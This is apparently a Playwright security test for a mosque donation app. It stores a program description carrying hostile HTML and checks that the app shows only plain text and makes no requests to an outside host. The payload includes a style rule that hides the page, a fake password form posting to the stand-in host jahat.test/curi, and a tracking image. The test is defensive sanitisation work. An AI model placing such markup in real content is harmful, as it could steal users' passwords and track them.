/*
 * Stores a program whose description holds a style element, a password form and a foreign picture,
 * then opens it as a visitor and checks that just the words remain. The program is made through
 * the module endpoint with a freshly created manager, and found again in the app by its unique
 * name. Requests to the foreign host are caught from before the first page load and compared at
 * the very end, so the whole walk is covered, including the way back to the tabs.
 */
import { expect, test, type APIRequestContext, type Page } from '@playwright/test';
import { loginModul, modul } from './akun_helpers';

// The smallest PNG: one transparent pixel.
const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==', 'base64');

/** A program of a new manager's own place whose text a hostile manager wrote. */
async function programBermusuhan(request: APIRequestContext, nama: string): Promise<void> {
  // A new manager with a place of its own keeps this program apart from the places other tests
  // work with.
  const t = (await (await request.post('/__standin/takmir-baru', { form: { status: '1' } })).json()) as { email: string; tempat_ibadah_id: number };
  const sid = (await loginModul(request, t.email)).session_id ?? '';
  // The picture is uploaded first because the program refers to it by the stored name the upload
  // returns, once in `gambar` and once as `thumbnail`.
  const foto = await modul(request, sid, { Module: 'Program', option: 'PUBLIC', action: 'upload' }, PNG);
  expect(foto).toMatchObject({ success: true });
  const name = (foto.result as { file_dst: string }).file_dst;
  // Each part would leave a visible trace if it were kept: the style hides the tab bar and the
  // body, the form adds a password field, and the picture causes a request to the foreign host.
  const deskripsi = '<style>ion-tab-bar{display:none!important} body{visibility:hidden}</style>'
    + '<p>Bantu kami membangun tempat wudhu.</p>'
    + '<form action="https://jahat.test/curi" method="post">Masuk dulu: <input type="password" name="password" placeholder="kata sandi">'
    + '<button type="submit">Kirim sandi</button></form>'
    + '<img src="https://jahat.test/lacak.png" alt="lacak">';
  const saved = await modul(request, sid, { Module: 'Program', option: 'data', action: 'insert', data: JSON.stringify({
    ta_jenis_id: 1, data_id: t.tempat_ibadah_id, nama, deskripsi, target_terkumpul: 5000000, target_waktu: '2030-12-31 23:59:59',
    status: 1, gambar: [{ file_dst: name }], thumbnail: name,
  }) });
  expect(saved).toMatchObject({ success: true });
}

async function bukaProgram(page: Page, nama: string): Promise<void> {
  await page.goto('/');
  await expect(page.getByRole('tab', { name: 'home' })).toHaveAttribute('aria-selected', 'true', { timeout: 15_000 });
  await page.getByRole('region', { name: 'Donasi Program Masjid' }).getByRole('button', { name: 'selengkapnya' }).click();
  const list = page.locator('.program-list');
  await expect(list.getByText('List Program')).toBeVisible();
  await list.getByRole('button', { name: 'Cari' }).click();
  const dialog = page.getByRole('dialog');
  await dialog.getByRole('textbox', { name: 'Nama Program' }).fill(nama);
  await dialog.getByRole('button', { name: 'Cari' }).click();
  // Waiting for exactly one row makes sure the search has taken effect; clicking earlier could
  // open a program from the unfiltered list.
  await expect(list.locator('.program-item-list')).toHaveCount(1);
  await list.locator('.program-item-list').first().click();
}

test('a program text with a form, a style element and a foreign picture shows as plain text', async ({ page, request }) => {
  // The time in the name keeps it unique between runs, so the search finds one row even when
  // earlier programs are still stored.
  const nama = `Wudhu Aman ${Date.now()}`;
  await programBermusuhan(request, nama);
  const foreign: string[] = [];
  // Matches any address on the host, so the form target and the picture would both be recorded.
  // Aborting keeps the test off the network.
  await page.route(/^https:\/\/jahat\.test\//, (route) => { foreign.push(route.request().url()); return route.abort(); });

  await bukaProgram(page, nama);
  const detail = page.locator('.program-detail').last();
  await expect(detail.getByText(nama, { exact: true }).first()).toBeVisible();
  const html = detail.locator('.ctm-html');
  await expect(html.getByText('Bantu kami membangun tempat wudhu.')).toBeVisible();
  // The form's words are there as text, without the form, its field or its button.
  await expect(html).toContainText('Masuk dulu:');
  await expect(html).toContainText('Kirim sandi');
  // Checked after the paragraph is visible, because a count of zero would also hold before the
  // description is drawn.
  await expect(html.locator('form, input, button, style, img')).toHaveCount(0);
  await expect(page.locator('input[type="password"]')).toHaveCount(0);
  await expect(page.locator('body')).toBeVisible();
  // The pattern accepts any display value except exactly "none", so "flex" passes and the effect
  // of the foreign style rule fails.
  await expect(page.locator('.home-shell-bar')).toHaveCSS('display', /^(?!none$)/);
  // Searches the whole document, since a style element would take effect from any place in it, not
  // just from inside the description.
  expect(await page.evaluate(() => [...document.querySelectorAll('style')].some((s) => s.textContent?.includes('jahat') || s.textContent?.includes('ion-tab-bar{display:none')))).toBe(false);

  // Back on the tabs: the tab bar is there and works.
  await detail.getByRole('button', { name: 'Kembali' }).first().click();
  await page.locator('.program-list').getByRole('button', { name: 'Kembali' }).first().click();
  const tabs = page.getByRole('tablist', { name: 'Menu utama' });
  await expect(tabs).toBeVisible();
  await expect(page.getByRole('tab', { name: 'home' })).toHaveAttribute('aria-selected', 'true');
  await page.getByRole('tab', { name: 'profil' }).click();
  await expect(page.getByRole('tab', { name: 'profil' })).toHaveAttribute('aria-selected', 'true');
  // An empty list at the end means that neither drawing the text nor walking back asked the
  // foreign host for anything.
  expect(foreign).toEqual([]);
});
